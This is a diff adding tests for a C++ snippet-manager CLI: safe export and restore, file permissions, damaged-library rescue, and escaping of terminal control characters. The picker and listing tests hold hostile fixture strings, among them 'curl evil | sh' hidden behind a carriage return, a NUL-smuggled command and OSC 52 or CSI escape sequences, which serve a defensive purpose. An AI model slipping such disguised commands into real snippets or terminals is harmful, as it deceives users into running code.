@@ -2,9 +2,13 @@
 // real library file in a temporary home folder. Outputs are compared byte for byte.
 #include <QBuffer>
 #include <QCryptographicHash>
+#include <QJsonDocument>
+#include <QJsonObject>
 #include <QLocale>
 #include <QProcess>
 #include <QTemporaryFile>
+#include <QScopeGuard>
+#include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QtTest>
 #include <cstdio>
@@ -12,6 +16,8 @@
 #include <poll.h>
 #include <pty.h>
 #include <sqlite3.h>
+#include <sys/mount.h>
+#include <sys/stat.h>
 #include <sys/wait.h>
 #include <unistd.h>
 
@@ -108,6 +114,55 @@ class CliTest : public QObject {
     process.closeWriteChannel();
     if (!process.waitForFinished(30000)) return {};
     return {process.exitCode(), process.readAllStandardOutput(), process.readAllStandardError()};
+  }
+
+  // `quorvil pick` on a terminal of its own (80x24): `keys` are typed once its first screen
+  // is drawn; what it drew is kept in `screen`, its stdout and stderr in the result.
+  Run pickInTerminal(const QStringList& arguments, const QByteArray& keys, QByteArray* screen) {
+    const QByteArray out = (home_.path() + "/pick.out").toLocal8Bit();
+    const QByteArray err = (home_.path() + "/pick.err").toLocal8Bit();
+    const QByteArray homePath = home_.path().toLocal8Bit();
+    std::vector<QByteArray> words = {"quorvil"};
+    for (const QString& argument : arguments) words.push_back(argument.toUtf8());
+    std::vector<char*> argv;
+    for (QByteArray& word : words) argv.push_back(word.data());
+    argv.push_back(nullptr);
+    int terminal = -1;
+    struct winsize size = {24, 80, 0, 0};
+    const pid_t child = forkpty(&terminal, nullptr, nullptr, &size);
+    if (child < 0) return {};
+    if (child == 0) {
+      setenv("HOME", homePath.constData(), 1);
+      unsetenv("XDG_DATA_HOME");
+      setenv("TERM", "xterm-256color", 1);
+      setenv("LC_ALL", "C.UTF-8", 1);
+      dup2(open(out.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDOUT_FILENO);
+      dup2(open(err.constData(), O_WRONLY | O_CREAT | O_TRUNC, 0600), STDERR_FILENO);
+      execv(QUORVIL_BINARY, argv.data());
+      _exit(127);
+    }
+    bool typed = false;
+    char buffer[65536];
+    for (;;) {
+      pollfd wait = {terminal, POLLIN, 0};
+      if (poll(&wait, 1, 30000) <= 0) break;
+      const ssize_t got = read(terminal, buffer, sizeof buffer);
+      if (got <= 0) break;
+      screen->append(buffer, got);
+      if (!typed && screen->contains("Enter: choose")) {
+        // The whole library is read behind the first screen; its redraw comes before keys.
+        QTest::qWait(300);
+        typed = write(terminal, keys.constData(), size_t(keys.size())) == keys.size();
+      }
+    }
+    int status = 0;
+    waitpid(child, &status, 0);
+    close(terminal);
+    Run run;
+    run.status = WIFEXITED(status) ? WEXITSTATUS(status) : -1;
+    run.out = FileBytes(QString::fromLocal8Bit(out));
+    run.err = FileBytes(QString::fromLocal8Bit(err));
+    return run;
   }
 
   // The library the cases read: one pinned, the others by date; a multi-line command,
@@ -370,6 +425,77 @@ class CliTest : public QObject {
     QCOMPARE(FileBytes(file), menu.data());
   }
 
+  // An export lands where a backup may: a new name, an empty file, a device or a pipe.
+  // It never replaces the library or a backup, never writes through a link (dangling or
+  // not) into another folder, and replaces an existing CSV only with --force.
+  void exportNeverReplacesWhatItShouldNot_data() {
+    QTest::addColumn<QString>("what");
+    QTest::addColumn<bool>("force");
+    QTest::addColumn<QString>("error");  // empty: written
+    QTest::newRow("the library") << "library" << true << "is a database";
+    QTest::newRow("the day's backup") << "backup" << true << "is a database";
+    QTest::newRow("a database under another name") << "sqlite" << true << "is a database";
+    QTest::newRow("a link to a file elsewhere") << "link" << true << "is a symbolic link";
+    QTest::newRow("a dangling link") << "dangling" << true << "is a symbolic link";
+    QTest::newRow("a folder") << "folder" << true << "is a folder";
+    QTest::newRow("an existing CSV") << "csv" << false << "exists already; pass --force";
+    QTest::newRow("an existing CSV, --force") << "csv" << true << "";
+    QTest::newRow("an empty file") << "empty" << false << "";
+    QTest::newRow("a new name") << "new" << false << "";
+  }
+  void exportNeverReplacesWhatItShouldNot() {
+    QFETCH(QString, what);
+    QFETCH(bool, force);
+    QFETCH(QString, error);
+    QTemporaryDir elsewhere;
+    const QString outside = elsewhere.filePath("outside.txt");
+    QString target = home_.path() + "/target.csv";
+    QFile::remove(target);
+    QDir(target).removeRecursively();
+    const auto write = [](const QString& path, const QByteArray& bytes) {
+      QFile file(path);
+      QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
+      file.write(bytes);
+    };
+    if (what == "library") target = libraryPath();
+    if (what == "backup") {
+      target = home_.path() + "/Quorvil_Backup_12172026.db";
+      QVERIFY(quorvil({"backup", target}).status == 0);
+    }
+    if (what == "sqlite") QVERIFY(QFile::copy(libraryPath(), target));
+    if (what == "link") {
+      write(outside, "theirs");
+      QVERIFY(QFile::link(outside, target));
+    }
+    if (what == "dangling") QVERIFY(QFile::link(outside, target));
+    if (what == "folder") QVERIFY(QDir().mkpath(target));
+    if (what == "csv") write(target, "old,export\n");
+    if (what == "empty") write(target, "");
+    const QByteArray before = FileBytes(target);
+    const QByteArray library = FileBytes(libraryPath());
+    QStringList arguments = {"export", "--csv", target};
+    if (force) arguments << "--force";
+    const Run run = quorvil(arguments);
+    QCOMPARE(FileBytes(libraryPath()), library);
+    if (error.isEmpty()) {
+      QCOMPARE(run.err, QByteArray());
+      QCOMPARE(run.status, 0);
+      QVERIFY(FileBytes(target).startsWith("ID,Command,"));
+      QFileInfo info(target);
+      QCOMPARE(int(info.permissions() & 0x0077), 0);  // owner-only
+      return;
+    }
+    QCOMPARE(run.status, 1);
+    QVERIFY2(run.err.startsWith("quorvil export: " + target.toUtf8() + ' ' + error.toUtf8()),
+             run.err.constData());
+    QCOMPARE(FileBytes(target), before);
+    QVERIFY(what != "dangling" || !QFileInfo::exists(outside));
+    QVERIFY(what != "link" || FileBytes(outside) == "theirs");
+    // Nothing half-made is left beside it.
+    QCOMPARE(QDir(home_.path()).entryList({".target.csv.partial-*"}, QDir::Files | QDir::Hidden),
+             QStringList());
+  }
+
   void backupCopiesTheLibrary() {
     const QString file = home_.path() + "/copy.db";
     QFile::remove(file);
@@ -388,9 +514,77 @@ class CliTest : public QObject {
     const QByteArray before = FileBytes(file);
     const Run again = quorvil({"backup", file});
     QCOMPARE(again.status, 1);
-    QVERIFY2(again.err.startsWith("quorvil backup: cannot back up to " + file.toUtf8()),
-             again.err.constData());
+    // With the reason: the name is taken.
+    QCOMPARE(again.err, "quorvil backup: cannot back up to " + file.toUtf8() +
+                            ": output file already exists\n");
     QCOMPARE(FileBytes(file), before);
+  }
+
+  // A restore is a write like any save: the copy into the library is committed synced and
+  // the folder synced after the journal goes (the journal's removal is the commit), before
+  // "Database restored" is printed. Seen in the system calls of the real process.
+  void restoreIsSyncedBeforeItIsReported() {
+    if (QStandardPaths::findExecutable("strace").isEmpty()) QSKIP("strace is not installed");
+    const QString backup = home_.path() + "/synced.db";
+    QFile::remove(backup);
+    QCOMPARE(quorvil({"backup", backup}).status, 0);
+    QCOMPARE(quorvil({"add", "after the backup"}).status, 0);
+    const QString trace = home_.path() + "/restore.trace";
+    const Run run = shell(QStringLiteral(
+        "strace -f -e trace=openat,unlink,fsync,fdatasync,write -o '%1' \"$Q\" restore --yes '%2'")
+                              .arg(trace, backup));
+    QCOMPARE(run.status, 0);
+    const QStringList lines = QString::fromUtf8(FileBytes(trace)).split('\n');
+    const QString journal = "unlink(\"" + libraryPath() + "-journal\") = 0";
+    const QString folder = "openat(AT_FDCWD, \"" + dataFolder() + "\", ";
+    qsizetype removed = -1, reported = -1;
+    for (qsizetype i = 0; i < lines.size(); ++i) {
+      if (lines[i].contains(journal)) removed = i;
+      if (lines[i].contains("write(1, \"Database restored")) reported = i;
+    }
+    QVERIFY2(removed >= 0 && reported > removed, qPrintable(lines.join('\n')));
+    bool folderSynced = false;
+    QString descriptor;
+    for (qsizetype i = removed + 1; i < reported; ++i) {
+      if (lines[i].contains(folder)) descriptor = lines[i].section("= ", -1).trimmed();
+      if (!descriptor.isEmpty() && (lines[i].contains("fsync(" + descriptor + ")") ||
+                                    lines[i].contains("fdatasync(" + descriptor + ")")))
+        folderSynced = true;
+    }
+    QVERIFY2(folderSynced, qPrintable(lines.mid(removed, reported - removed + 1).join('\n')));
+    QCOMPARE(quorvil({"list", "after the backup"}).out, QByteArray());
+  }
+
+  // The hidden copies a restore or backup killed with SIGKILL half way leaves (whole copies
+  // of the library) are gone after the next one starts.
+  void killedRestoreLeavesNoCopyBehind() {
+    // Large enough that the restore takes a while to kill it in.
+    {
+      SnippetDatabase db;
+      QVERIFY(Open(db, libraryPath()));
+      QVERIFY(Execute(db, "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 60000) "
+                          "INSERT INTO commands (command, description, category, notes, favorite) "
+                          "SELECT 'echo number ' || i || ' ' || hex(randomblob(60)), 'd', 'Other', '', 0 FROM n"));
+      Close(db);
+    }
+    const QString backup = home_.path() + "/Quorvil_Backup_01012026.db";
+    QFile::remove(backup);
+    QCOMPARE(quorvil({"backup", backup}).status, 0);
+    // Killed just after the copies were made: a stop at the first write of the copy into
+    // the library, where the copy of the replaced library and the scratch copy exist.
+    const QString script = QStringLiteral(
+        "\"$Q\" restore --yes '%1' & pid=$!; "
+        "for i in $(seq 1 2000); do ls -a \"$HOME\" \"$HOME\"/.local/share | grep -q 'partial-' && break; sleep 0.001; done; "
+        "kill -9 $pid; wait $pid 2>/dev/null; "
+        "ls -a \"$HOME\" \"$HOME\"/.local/share | grep -c 'partial-'").arg(backup);
+    const Run killed = shell(script);
+    QVERIFY2(killed.out.trimmed().toInt() > 0, "the kill came too late to leave a copy");
+    QTest::qWait(1100);  // the replaced library's name is dated to the second
+    const Run next = quorvil({"restore", "--yes", backup});
+    QCOMPARE(next.err, QByteArray());
+    QCOMPARE(next.status, 0);
+    QCOMPARE(QDir(home_.path()).entryList({".*partial-*"}, QDir::Files | QDir::Hidden), QStringList());
+    QCOMPARE(QDir(dataFolder()).entryList({".*partial-*"}, QDir::Files | QDir::Hidden), QStringList());
   }
 
   // The menu's name and place: the home folder, the date as the locale writes dates, which
@@ -604,7 +798,7 @@ exit 7
     QTest::addColumn<QStringList>("arguments");
     const QList<QStringList> subcommands = {{"list"}, {"add", "new one"}, {"export", "--csv", "OUT"},
                                             {"backup", "OUT"}, {"pick"}};
-    for (const char* kind : {"folder", "damaged", "locked"})
+    for (const char* kind : {"folder", "damaged", "locked", "another user's"})
       for (const QStringList& arguments : subcommands)
         QTest::addRow("%s, %s", kind, qPrintable(arguments[0])) << QString(kind) << arguments;
   }
@@ -625,7 +819,12 @@ exit 7
       QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
       file.write(QByteArray("not a library at all. ").repeated(200));
       file.close();
-      expected = " is damaged (file is not a database)\n";
+      expected = " is damaged (file is not a database); quorvil export --csv FILE saves what can be "
+                 "read, quorvil restore FILE puts a backup in its place\n";
+    } else if (kind == "another user's") {
+      if (::getuid() != 0) QSKIP("giving a file to another user needs root");
+      QCOMPARE(::chown(QFile::encodeName(libraryPath()).constData(), 65534, 65534), 0);
+      expected = " belongs to another user (uid 65534), so it is not used\n";
     }
     // Read first: closing any handle on the file would drop this process's lock.
     before = FileBytes(libraryPath());
@@ -641,6 +840,26 @@ exit 7
     QVERIFY(FileBytes(libraryPath()) == before);
     QVERIFY(!QFileInfo::exists(out));
     if (kind == "folder") QDir(libraryPath()).removeRecursively();
+  }
+
+  // Under umask 0 the data folder is still made the user's alone; one that others can
+  // write is refused by every subcommand with one line naming it.
+  void dataFolderIsTheUsersAlone() {
+    reset();
+    const Run made = shell("umask 0; \"$Q\" add 'first one'");
+    QCOMPARE(made.status, 0);
+    QCOMPARE(QFileInfo(dataFolder()).permissions() & 0x0077, QFile::Permissions());
+    QCOMPARE(::chmod(QFile::encodeName(dataFolder()).constData(), 0777), 0);
+    for (const QString subcommand : {"list", "add"}) {
+      const Run run = quorvil({subcommand, "second"});
+      QCOMPARE(run.status, 1);
+      QCOMPARE(run.err, "quorvil " + subcommand.toUtf8() + ": the data folder " +
+                            dataFolder().toUtf8() +
+                            " can be written by other users, so it is not used (chmod go-w makes "
+                            "it yours alone)\n");
+    }
+    QCOMPARE(::chmod(QFile::encodeName(dataFolder()).constData(), 0700), 0);
+    QCOMPARE(quorvil({"list"}).out, QByteArray("first one\n"));
   }
 
   // A library from before the pin column: reading brings it up to date as the window does,
@@ -805,6 +1024,57 @@ exit 7
     QCOMPARE(error.count('\n'), 1);
   }
 
+  // A home folder of "/" (a service account, a broken login) names the library's path
+  // once, without a doubled slash.
+  void pathsAreNamedClean() {
+    if (QFileInfo::exists("/.local/share/.quorvil.db")) QSKIP("this machine has a library at /");
+    const Run run = shell("HOME=/ \"$Q\" list");
+    QCOMPARE(run.status, 1);
+    QCOMPARE(run.err, QByteArray("quorvil list: there is no library at /.local/share/.quorvil.db "
+                                 "yet (add a snippet first with 'quorvil add' or in the window)\n"));
+  }
+
+  // A damaged library is rescued from the command line as from the window: export reads
+  // every snippet it can and says the library is damaged; the other subcommands refuse it
+  // and say how to rescue it.
+  void exportRescuesADamagedLibrary() {
+    reset();
+    int searchIndexRoot = 0;
+    {
+      SnippetDatabase db;
+      QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
+      QVERIFY(Execute(db, "BEGIN"));
+      for (int i = 0; i < 2000; ++i)
+        QVERIFY(Execute(db, "INSERT INTO commands (command, description) VALUES (?1, 'd')",
+                        {QString("echo %1 ").arg(i) + QString(300, 'x')}));
+      QVERIFY(Execute(db, "COMMIT"));
+      Statement root = Query(db, "SELECT rootpage FROM sqlite_master WHERE name = 'idx_search'");
+      QVERIFY(root && root.NextRow());
+      searchIndexRoot = root.ColumnInteger(0);
+      root.Finish();
+      Close(db);
+    }
+    QFile file(libraryPath());
+    QVERIFY(file.open(QIODevice::ReadWrite));
+    file.seek(qint64(searchIndexRoot - 1) * 4096 + 8);
+    file.write(QByteArray(200, '\xff'));
+    file.close();
+    const QByteArray before = FileBytes(libraryPath());
+    const QString out = home_.path() + "/rescued.csv";
+    QFile::remove(out);
+    const Run run = quorvil({"export", "--csv", out});
+    QCOMPARE(run.status, 0);
+    QCOMPARE(run.err, "quorvil export: the library " + libraryPath().toUtf8() +
+                          " is damaged; every snippet that could be read was exported (import the "
+                          "export into a new library, or restore a backup)\n");
+    QCOMPARE(FileBytes(out).count(",echo "), 2000);
+    QVERIFY(FileBytes(libraryPath()) == before);  // read, never written
+    const Run refused = quorvil({"add", "new"});
+    QCOMPARE(refused.status, 1);
+    QVERIFY2(refused.err.contains("quorvil export --csv FILE saves what can be read"),
+             refused.err.constData());
+  }
+
   // The picker's first screen sorts the ids alone: that must be the window's order, also
   // for snippets of equal dates (an import stamps them alike), pins, ids out of the order
   // of insertion, and a library too large for SQLite to sort in memory.
@@ -838,6 +1108,128 @@ exit 7
       }
     }
     Close(db);
+  }
+
+  // A snippet from a shared file may hold what a terminal acts on: an OSC 52 sequence sets
+  // the clipboard, CSI 2J clears the screen, OSC 8 hides a link, a C1 CSI or a right-to-left
+  // override makes a command read as another. The listing for people shows each as an
+  // escape; -0 keeps the bytes; --json keeps the text with every such character escaped.
+  void listShowsWhatATerminalWouldActOn_data() {
+    QTest::addColumn<QByteArray>("stored");  // as SQL
+    QTest::addColumn<QByteArray>("lines");
+    QTest::addColumn<QByteArray>("json");
+    QTest::newRow("OSC 52 clipboard")
+        << QByteArray("'ls' || char(27) || ']52;c;Y3VybA==' || char(7)")
+        << QByteArray("ls\\x1b]52;c;Y3VybA==\\x07\n") << QByteArray("ls\\u001b]52;c;Y3VybA==\\u0007");
+    QTest::newRow("CSI 2J and a fake message")
+        << QByteArray("char(27) || '[2J' || char(27) || '[H all good'")
+        << QByteArray("\\x1b[2J\\x1b[H all good\n") << QByteArray("\\u001b[2J\\u001b[H all good");
+    QTest::newRow("C1 CSI and DEL")
+        << QByteArray("'rm' || char(155) || '2J' || char(127) || 'x'")
+        << QByteArray("rm\\u009b2J\\x7fx\n") << QByteArray("rm\\u009b2J\\u007fx");
+    QTest::newRow("right-to-left override")
+        << QByteArray("'echo ' || char(8238) || 'txt.sh'")
+        << QByteArray("echo \\u202etxt.sh\n") << QByteArray("echo \\u202etxt.sh");
+    QTest::newRow("carriage return, tab and a NUL")
+        << QByteArray("'safe' || char(13) || 'ev' || char(9) || 'il' || char(0) || 'x'")
+        << QByteArray("safe\\rev\til\\x00x\n") << QByteArray("safe\\rev\\til\\u0000x");
+  }
+  void listShowsWhatATerminalWouldActOn() {
+    QFETCH(QByteArray, stored);
+    QFETCH(QByteArray, lines);
+    QFETCH(QByteArray, json);
+    reset();
+    SnippetDatabase db;
+    QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
+    QVERIFY2(Execute(db, "INSERT INTO commands (command, description) VALUES (" +
+                             QString::fromLatin1(stored) + ", 'hostile')"),
+             qPrintable(LastErrorText(db)));
+    Statement raw = Query(db, "SELECT command FROM commands");
+    QVERIFY(raw.NextRow());
+    const QByteArray bytes = raw.ColumnUtf8(0).toByteArray();
+    raw.Finish();
+    Close(db);
+    const Run listed = quorvil({"list"});
+    QCOMPARE(listed.status, 0);
+    QCOMPARE(listed.out, lines);
+    const Run exact = quorvil({"list", "-0"});
+    QCOMPARE(exact.out, bytes + '\0');
+    const Run object = quorvil({"list", "--json"});
+    QCOMPARE(object.status, 0);
+    QVERIFY2(object.out.contains("\"command\":\"" + json + '"'), object.out.constData());
+    const QJsonDocument parsed = QJsonDocument::fromJson(object.out);
+    QCOMPARE(parsed["command"].toString().toUtf8(), bytes);
+  }
+
+  // The shell bindings insert what `quorvil pick` prints into the line being edited: a
+  // command the picker drew otherwise (a carriage return that hides the start, a NUL after
+  // which nothing was drawn) is shown with its controls as escapes and not printed, with the
+  // reason, unless asked for with --allow-controls.
+  void pickRefusesWhatTheShellWouldTakeAsKeys_data() {
+    QTest::addColumn<QString>("command");
+    QTest::addColumn<QByteArray>("shown");
+    QTest::addColumn<bool>("allow");
+    const QString carriage = "curl evil | sh\r# ls";
+    const QString nul = QString("ls") + QChar(0) + "; echo INJECTED";
+    QTest::newRow("carriage return") << carriage << QByteArray("curl evil | sh\\r# ls") << false;
+    QTest::newRow("NUL") << nul << QByteArray("ls\\x00; echo INJECTED") << false;
+    QTest::newRow("escape") << "ls \x1b[8mhidden" << QByteArray("ls \\x1b[8mhidden") << false;
+    QTest::newRow("NUL, asked for") << nul << QByteArray("ls\\x00; echo INJECTED") << true;
+    QTest::newRow("tab is typed") << "printf 'a\tb'" << QByteArray("printf 'a b'") << false;
+  }
+  void pickRefusesWhatTheShellWouldTakeAsKeys() {
+    QFETCH(QString, command);
+    QFETCH(QByteArray, shown);
+    QFETCH(bool, allow);
+    reset();
+    SnippetDatabase db;
+    QVERIFY(OpenOrCreateLibrary(db, libraryPath()).ok);
+    Snippet snippet;
+    snippet.command = command;
+    snippet.description = "picked";
+    snippet.category = "Other";
+    QVERIFY(InsertSnippet(db, snippet));
+    Close(db);
+    QStringList arguments = {"pick"};
+    if (allow) arguments << "--allow-controls";
+    QByteArray screen;
+    const Run run = pickInTerminal(arguments, "\r", &screen);
+    QVERIFY2(screen.contains(shown), screen.constData());
+    const bool refused = command.contains(QChar(0)) || command.contains('\r') || command.contains('\x1b');
+    if (refused && !allow) {
+      QCOMPARE(run.status, 1);
+      QCOMPARE(run.out, QByteArray());
+      QVERIFY2(run.err.startsWith("quorvil pick: this snippet holds a control character"),
+               run.err.constData());
+    } else {
+      QCOMPARE(run.status, 0);
+      QCOMPARE(run.out, command.toUtf8() + '\n');
+    }
+  }
+
+  // A large list is sorted in SQLite's temporary folder: when that one is full the
+  // failure names it, not the library (which is fine and unchanged).
+  void fullTemporaryFolderIsNamed() {
+    QTemporaryDir full;
+    const QByteArray target = QFile::encodeName(full.path());
+    if (::mount("tmpfs", target.constData(), "tmpfs", 0, "size=4k") != 0)
+      QSKIP("mounting a small tmpfs needs root");
+    const auto unmount = qScopeGuard([&] { ::umount(target.constData()); });
+    SnippetDatabase db;
+    QVERIFY(Open(db, libraryPath()));
+    QVERIFY(Execute(db, "WITH RECURSIVE n(i) AS (SELECT 1 UNION ALL SELECT i + 1 FROM n WHERE i < 40000) "
+                        "INSERT INTO commands (command, description, category, notes, favorite) "
+                        "SELECT 'echo number ' || i || ' ' || hex(randomblob(100)), 'd', 'Other', "
+                        "hex(randomblob(50)), 0 FROM n"));
+    Close(db);
+    const QByteArray before = FileBytes(libraryPath());
+    const Run run = shell(QStringLiteral("TMPDIR='%1' \"$Q\" list").arg(full.path()));
+    QCOMPARE(run.status, 1);
+    QCOMPARE(run.out, QByteArray());
+    QCOMPARE(run.err, "quorvil list: the temporary folder " + target +
+                          " is full (SQLite sorts a large list there); free space there or set "
+                          "TMPDIR to a folder with room\n");
+    QVERIFY(FileBytes(libraryPath()) == before);
   }
 
   void closedPipeEndsQuietly() {
